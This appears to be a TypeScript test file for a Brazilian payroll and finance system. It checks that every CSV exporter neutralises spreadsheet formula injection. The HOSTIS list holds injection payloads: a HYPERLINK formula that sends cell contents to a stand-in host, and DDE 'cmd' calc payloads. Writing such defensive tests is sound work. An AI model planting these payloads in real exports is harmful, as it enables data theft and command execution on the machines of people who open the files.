import { describe, expect, it } from 'vitest';
import { montarCsvDaTrilha } from './lib/administracao/trilhaDeAuditoria';
import { celulaSemFormula, montarCsv } from './lib/comum/csv';
import { linhasDoCsvDre } from './lib/controladoria/dre/tela';
import { linhasDoCsvDeContasAPagar } from './lib/despesas/contasAPagar/csvDeContasAPagar';
import { montarRazaoDoPeriodo } from './lib/eventos-financeiro/razaoDeEventos/razao';
import { montarListaDePagamento } from './lib/eventos/eventoDocumento';
import { linhasCsvContasAReceber } from './lib/faturamento/cobrancaDaCarteira/csv';
import { montarCsvDosCreditos } from './lib/faturamento/creditosRetencao';
import { gerarArquivoDoLayout, LAYOUTS_DE_PEDIDO } from './lib/folha/arquivosDoPedido';
import { csvDoDecimoTerceiro } from './lib/folha/decimoTerceiro';
import { gerarCsvDaFolhaParaContador } from './lib/folha/exportacaoContador';
import { csvDasPendenciasEsocial } from './lib/folha/prontidaoEsocial';
import { linhasDaExportacao } from './lib/patrimonio/patrimonioCadastro';
import { csvDaAuditoria, linhasDoCsvDetalhado } from './lib/ponto/auditoriaPonto';
import { montarExtratoCsv } from './lib/tesouraria/contasFinanceiras';
import { conteudoDoArquivo } from './features/controladoria/pacoteDoContador/montarPacote';
import { montarCsvSimples } from './features/controladoria/relatorios/escreverCsvSimples';
import { linhasDoFaturamento } from './features/controladoria/relatorios/linhasDosRelatorios';

/** Nomes que um cliente, um fornecedor ou o cadastro público de prestadores podem gravar. */
const HOSTIS = [
  '=HYPERLINK("http://x.example/?d="&A1,"Clique")',
  "+cmd|' /C calc'!A0",
  "-2+3+cmd|' /C calc'!A0",
  '@SUM(1+1)',
  '\t=1+1',
];

/** As células de um CSV (aspas dobradas, separador e quebras dentro das aspas). */
function celulas(texto: string, separador: string): string[] {
  const saida: string[] = [];
  let atual = '';
  let entreAspas = false;
  const t = texto.replace(/^\uFEFF/, '');
  for (let i = 0; i < t.length; i++) {
    const c = t[i];
    if (entreAspas) {
      if (c === '"' && t[i + 1] === '"') (atual += '"'), i++;
      else if (c === '"') entreAspas = false;
      else atual += c;
    } else if (c === '"') entreAspas = true;
    else if (c === separador || c === '\n') (saida.push(atual), (atual = ''));
    else if (c === '\r' && t[i + 1] === '\n') continue;
    else atual += c;
  }
  saida.push(atual);
  return saida;
}

const PRESENCA = { id: 'p1', eventoId: 'e1', prestadorId: 'pr1', cpf: '529.982.247-25', entradaEm: '2026-03-07T22:00:00-03:00', saidaEm: '2026-03-08T04:00:00-03:00', diariaCentavos: 15000 };
const zerada = { salarioBase: 0, proventos: 0, inss: 0, irrf: 0, descontos: 0, liquido: 0, fgts: 0, avosPagos: 30 };
const bloco = (nome: string) => ({
  receitaBrutaCentavos: 100, custosPorCategoria: [{ nome, valorCentavos: 10 }], despesasPorCategoria: [], outrasReceitasPorCategoria: [],
  receitasFinanceirasCentavos: 0, despesasFinanceirasCentavos: 0, resultadoCentavos: -10, custosCentavos: 10, despesasCentavos: 0,
});

/** Cada escritor de CSV do sistema, com o nome hostil onde uma pessoa o digitaria. */
const ESCRITORES: { caso: string; separador: string; escrever: (nome: string) => string }[] = [
  { caso: 'montarCsv (planilhas das telas)', separador: ';', escrever: (nome) => montarCsv([{ Nome: nome, Valor: '-12,50' }]) },
  {
    caso: 'recebíveis',
    separador: ';',
    escrever: (nome) => montarCsv(linhasCsvContasAReceber([{ clienteId: 'c', descricao: nome, valorCentavos: 100, status: 'Emitida' }], () => nome, '2026-03-10')),
  },
  {
    caso: 'contas a pagar',
    separador: ';',
    escrever: (nome) =>
      montarCsv(linhasDoCsvDeContasAPagar([{ id: 'd', fornecedorNome: nome, descricao: nome, postoId: 'p', valorCentavos: 100, status: 'Pendente' }], { nomeDaCategoria: () => nome, nomeDoPosto: () => nome, nomeDoSetor: () => nome })),
  },
  {
    caso: 'DRE',
    separador: ';',
    escrever: (nome) => {
      const dre = { ...bloco(nome), porPosto: [{ postoId: 'p', ...bloco(nome) }], estrutura: bloco(nome) } as never;
      return montarCsv(linhasDoCsvDre(dre, () => nome).map(([Escopo, Linha, Grupo, valor]) => ({ Escopo, Linha, Grupo, 'Valor_R$': valor })));
    },
  },
  {
    caso: 'patrimônio',
    separador: ';',
    escrever: (nome) => montarCsv(linhasDaExportacao([{ id: 'b', patrimonio: '000001', categoria: nome, posseTipo: 'pessoa', posseNome: nome, descricao: nome } as never], { agoraMs: Date.UTC(2026, 2, 10), tipos: [] } as never)),
  },
  { caso: 'relatórios do financeiro', separador: ',', escrever: (nome) => montarCsvSimples(linhasDoFaturamento([{ id: 'f', clienteId: 'c', valorCentavos: 100, status: nome }], { empresas: [], clientes: [{ id: 'c', nome }], postos: [], contratos: [] }, null)) },
  { caso: 'pacote do contador', separador: ';', escrever: (nome) => conteudoDoArquivo({ chave: '01-receitas', titulo: '', nome: 'x.csv', linhas: [{ Cliente: nome, Valor: '-1,00' }] }) },
  {
    caso: 'trilha de auditoria',
    separador: ';',
    escrever: (nome) => montarCsvDaTrilha([{ quando: '2026-03-10T12:00:00Z', acao: 'alteracao', colecao: 'clientes', quemNome: nome, alvo: nome, resumo: nome, mudancas: [{ campo: nome, antes: '', depois: nome }] }], () => null),
  },
  { caso: 'razão de eventos', separador: ';', escrever: (nome) => montarRazaoDoPeriodo([{ presenca: { ...PRESENCA, prestadorNome: nome, funcao: nome }, situacao: 'Pago' }], [{ id: 'e1', localNome: nome }]) },
  {
    caso: 'espelho de ponto (marcações)',
    separador: ';',
    escrever: (nome) =>
      csvDaAuditoria(linhasDoCsvDetalhado([{ funcionarioId: 'f', tipo: 'Entrada', data: '2026-03-02T11:00:00Z', clienteNome: nome, dispositivoNome: nome } as never], new Map([['f', { nome, cpf: nome } as never]]), () => ({ id: 'e', nome }))),
  },
  {
    caso: 'extrato da conta',
    separador: ';',
    escrever: (nome) =>
      montarCsv(
        montarExtratoCsv({
          contaApelido: nome,
          de: '2026-03-01',
          ate: '2026-03-31',
          fichas: new Map(),
          extrato: { movimentos: [{ tipo: 'entrada', origem: 'fatura', id: 'f', data: '2026-03-10', descricao: nome, valorCentavos: 100 }], entradasCentavos: 100, saidasCentavos: 0, semConta: 0 },
        }).linhas,
      ),
  },
  {
    caso: 'lista de pagamento da noite',
    separador: ';',
    escrever: (nome) => montarListaDePagamento({ localNome: nome, data: '2026-03-07' }, [{ ...PRESENCA, prestadorNome: nome, funcao: nome } as never], [{ id: 'pr1', pixChave: nome, pixTipo: nome } as never]).texto,
  },
  {
    caso: 'créditos de retenção',
    separador: ';',
    escrever: (nome) => montarCsvDosCreditos([{ faturaId: nome, clienteId: 'c', valorCentavos: -100, estado: 'disponivel', explicacao: '' }], () => nome, () => nome),
  },
  {
    caso: 'folha para o contador',
    separador: ';',
    escrever: (nome) => gerarCsvDaFolhaParaContador([{ func: { matricula: nome, nome, cpf: nome, cargo: nome, admissao: nome, status: nome }, postoNome: nome, r: zerada as never }], '2026-03'),
  },
  {
    caso: '13º salário',
    separador: ';',
    escrever: (nome) =>
      csvDoDecimoTerceiro(2026, [{ func: { nome, cargo: nome }, avos: 12, brutoCentavos: 100, primeiraParcelaCentavos: 50, inssCentavos: 0, irrfCentavos: 0, segundaParcelaCentavos: 50, fgtsCentavos: 8, mediaVariaveisCentavos: 0 } as never], { bruto: 100, primeira: 50, segunda: 50, inss: 0, fgts: 8 }),
  },
  {
    caso: 'pendências do eSocial',
    separador: ';',
    escrever: (nome) => csvDasPendenciasEsocial([{ func: { id: 'f', nome, cpf: nome, cargo: nome } as never, pendencias: [{ oQueFalta: nome, onde: nome, gravidade: 'impede' } as never], pronto: false }]),
  },
  ...LAYOUTS_DE_PEDIDO.filter((l) => l.estilo === 'delimitado').map((layout) => ({
    caso: `pedido de benefício ${layout.id}`,
    separador: layout.separador,
    escrever: (nome: string) =>
      gerarArquivoDoLayout(layout, [{ nome, cpf: '52998224725', matricula: nome, centroCusto: nome, empresa: nome, linha: nome, operadoraTrecho: nome, cartao: nome, valorCentavos: 100, quantidade: 2 }], '2026-03'),
  })),
];

describe('nenhuma célula exportada começa uma fórmula', () => {
  it.each(ESCRITORES)('$caso', ({ separador, escrever }) => {
    for (const nome of HOSTIS) {
      const todas = celulas(escrever(nome), separador);
      // O nome hostil chegou ao arquivo, desarmado.
      expect(todas.some((c) => c.startsWith("'")), nome).toBe(true);
      expect(todas.filter((c) => celulaSemFormula(c) !== c)).toEqual([]);
    }
  });
});
